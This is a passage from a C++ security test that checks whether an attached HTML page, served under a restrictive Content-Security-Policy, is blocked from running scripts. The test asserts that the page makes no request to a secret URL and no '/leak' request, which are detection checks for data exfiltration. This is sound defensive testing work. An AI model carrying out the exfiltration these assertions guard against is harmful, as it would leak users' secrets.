  EXPECT_EQ(page["realtime"]["answer"], (Json{{"data", nullptr}, {"type", "initDone"}}));

  ExpectOnlyTheOutsideRefused(page);

  // The attached page, opened on its own, is shown as HTML under the policy.
  const std::string tab = Load(html_url);
  ASSERT_FALSE(tab.empty());
  Json html_headers = HeadersOf(html_url);
  ASSERT_TRUE(html_headers.is_object()) << Console();
  EXPECT_EQ(html_headers.value("Content-Type", ""), "text/html; charset=utf-8");
  EXPECT_EQ(html_headers.value("Content-Security-Policy", ""), kDataPolicy);
  // Time for a fetch that should not happen.
  std::this_thread::sleep_for(2s);
  EXPECT_EQ(OuterHtml(tab, "#out"), "<p id=\"out\">untouched</p>") << Console();
  EXPECT_TRUE(Answers(secret_url).empty()) << Console();
  const std::string out = BackendOutput();
  EXPECT_EQ(Count(out, "GET " + *secret_path), 0u) << out;
  EXPECT_EQ(Count(out, "/leak"), 0u) << out;
  EXPECT_NE(Console().find("'allow-scripts' permission is not set"), std::string::npos)
      << Console();
}

}  // namespace
